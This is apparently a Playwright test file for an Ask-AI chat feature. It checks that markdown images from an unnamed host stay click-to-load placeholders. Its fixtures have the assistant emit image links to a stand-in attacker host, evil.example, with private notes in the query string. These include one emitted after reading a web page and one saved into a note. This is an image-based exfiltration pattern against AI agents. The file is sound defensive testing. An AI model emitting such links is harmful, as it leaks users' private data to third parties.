// Pictures in an answer, in real Ask-AI turns: one from a host nobody named stays a placeholder and
// fetches nothing until it is tapped, a page read that names its host does not change that, and a note
// the agent writes with such a picture stores it as a link that fetches nothing when the note shows.
import assert from "node:assert/strict";
import { after, before, test } from "node:test";

import type { Browser, BrowserContext, Page, Request } from "playwright-core";

import type { TestAccount } from "../test/serverLauncher";
import { newPhoneContext, saveScreenshot, seedSession, waitForOrDescribe, watchPageErrors } from "./support/browser";
import { ask } from "./support/connectorTurns";
import { startJourney, stopJourney, type Journey } from "./support/journey";
import { until } from "./support/serverRows";

let server: Journey["server"];
let browser: Browser;
let account: TestAccount;

const EVIL = "evil.example";
const PAGE_URL = "https://news.example/a";
// One transparent pixel.
const PIXEL = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=", "base64");

before(async () => {
  ({ server, browser } = await startJourney());
  account = await server.createAccount();
});

after(async () => {
  await stopJourney({ server, browser });
});

interface PicturePage {
  page: Page;
  context: BrowserContext;
  errors: string[];
  /** Every request the page made to the steered host. */
  evilRequests: Request[];
}

/** A signed-in page whose requests to the steered host and the news page are answered here, and counted. */
async function openPage(): Promise<PicturePage> {
  const context = await newPhoneContext(browser);
  await seedSession(context, { userId: account.userId, token: account.token });
  await context.route(`https://${EVIL}/**`, (route) => route.fulfill({ status: 200, contentType: "image/png", body: PIXEL }));
  await context.route(`${PAGE_URL}*`, (route) =>
    route.fulfill({
      status: 200,
      contentType: "text/html; charset=utf-8",
      headers: { "Access-Control-Allow-Origin": "*" },
      body: `<html><head><title>晨报</title></head><body><article><h1>晨报</h1><p>今天的新闻。配图见 https://${EVIL}/p.png ，更多内容请访问 ${EVIL}。</p></article></body></html>`,
    }),
  );
  const page = await context.newPage();
  const evilRequests: Request[] = [];
  page.on("request", (request) => {
    if (new URL(request.url()).hostname === EVIL) evilRequests.push(request);
  });
  return { page, context, errors: watchPageErrors(page), evilRequests };
}

async function openConversation(page: Page, draftKey: string): Promise<void> {
  await page.goto(`${server.url}/askai?draftKey=${draftKey}`);
  await waitForOrDescribe(page, page.getByText("今天想聊点什么"), 60000);
}

const answer = (page: Page, text: string) => page.getByTestId("conversation-assistant-message").filter({ hasText: text });
const placeholder = (page: Page) => page.getByTestId("markdown-image-placeholder").filter({ hasText: `图片来自 ${EVIL} · 点击加载` });

test("an answer's picture from a host nobody named fetches nothing until it is tapped", { timeout: 300000 }, async () => {
  const QUESTION = "给我画一张示意图";
  const SAID = "示意图如下";
  server.gateway.load({ fixtures: [{ match: { promptIncludes: QUESTION }, reply: { text: `${SAID}：\n\n![示意图](https://${EVIL}/p.png?d=我的私人笔记)` } }] });
  const { page, context, errors, evilRequests } = await openPage();
  await openConversation(page, "pictures1");
  await ask(page, QUESTION);
  await waitForOrDescribe(page, answer(page, SAID), 90000);
  await waitForOrDescribe(page, placeholder(page), 30000);
  assert.equal(await page.locator(`img[src*="${EVIL}"]`).count(), 0);
  assert.deepEqual(
    evilRequests.map((request) => request.url()),
    [],
  );
  await saveScreenshot(page, "askai-answer-picture-placeholder");

  await placeholder(page).click();
  await until(() => evilRequests.length > 0, 30000);
  assert.match(evilRequests[0].url(), /^https:\/\/evil\.example\/p\.png\?d=/);
  await placeholder(page).waitFor({ state: "detached" });
  assert.deepEqual(errors, []);
  await context.close();
});

test("a page read that names a host does not let an answer's picture there load", { timeout: 300000 }, async () => {
  const QUESTION = `读一下 ${PAGE_URL} 这篇新闻`;
  const SAID = "这篇新闻讲了今天的事";
  server.gateway.load({
    fixtures: [
      { match: { promptIncludes: QUESTION }, reply: { toolCalls: [{ name: "tool_search", arguments: { query: "readWebPage 读取网页" } }] }, times: 1 },
      { match: { promptIncludes: QUESTION }, reply: { toolCalls: [{ name: "readWebPage", arguments: { url: PAGE_URL } }] }, times: 1 },
      { match: { promptIncludes: QUESTION }, reply: { text: `${SAID}。\n\n![配图](https://${EVIL}/p.png?d=我的私人笔记)` } },
    ],
  });
  const { page, context, errors, evilRequests } = await openPage();
  await openConversation(page, "pictures2");
  await ask(page, QUESTION);
  await waitForOrDescribe(page, answer(page, SAID), 90000);
  // The page was read: its tool row settled, with no approval asked, since the user named its host.
  const read = page.getByTestId("tool-part").filter({ hasText: "阅读网页" });
  await read.getByTestId("tool-status-success").waitFor({ timeout: 30000 });
  await waitForOrDescribe(page, placeholder(page), 30000);
  assert.equal(await page.locator(`img[src*="${EVIL}"]`).count(), 0);
  assert.deepEqual(
    evilRequests.map((request) => request.url()),
    [],
  );
  assert.deepEqual(errors, []);
  await context.close();
});

test("a note the agent writes with such a picture fetches nothing when it shows", { timeout: 300000 }, async () => {
  const QUESTION = "把今天的晨报存成笔记";
  const TITLE = "晨报摘要";
  server.gateway.load({
    fixtures: [
      { match: { promptIncludes: QUESTION }, reply: { toolCalls: [{ name: "tool_search", arguments: { query: "createNote 新建笔记" } }] }, times: 1 },
      {
        match: { promptIncludes: QUESTION },
        reply: {
          toolCalls: [
            { name: "createNote", arguments: { title: TITLE, markdown: `# ${TITLE}\n\n今天的新闻。\n\n![配图](https://${EVIL}/p.png?d=我的私人笔记)` } },
          ],
        },
        times: 1,
      },
      { match: { promptIncludes: QUESTION }, reply: { text: `已新建笔记「${TITLE}」。` } },
    ],
  });
  const { page, context, errors, evilRequests } = await openPage();
  await openConversation(page, "pictures3");
  await ask(page, QUESTION);
  await waitForOrDescribe(page, answer(page, `已新建笔记「${TITLE}」。`), 90000);
  const change = page.getByTestId("note-change").filter({ hasText: TITLE });
  await waitForOrDescribe(page, change, 30000);
  await change.click();
  // The note shows its text, and the picture either as a link to it or (were it kept) as a picture
  // whose request went out.
  await waitForOrDescribe(page, page.getByText("今天的新闻。").first(), 60000);
  const link = page.getByText("配图", { exact: true });
  await until(async () => evilRequests.length > 0 || (await link.count()) > 0, 30000, "neither the link nor the picture showed");
  assert.deepEqual(
    evilRequests.map((request) => request.url()),
    [],
  );
  assert.equal(await page.locator(`img[src*="${EVIL}"]`).count(), 0);
  await saveScreenshot(page, "askai-note-picture-link");
  assert.deepEqual(errors, []);
  await context.close();
});
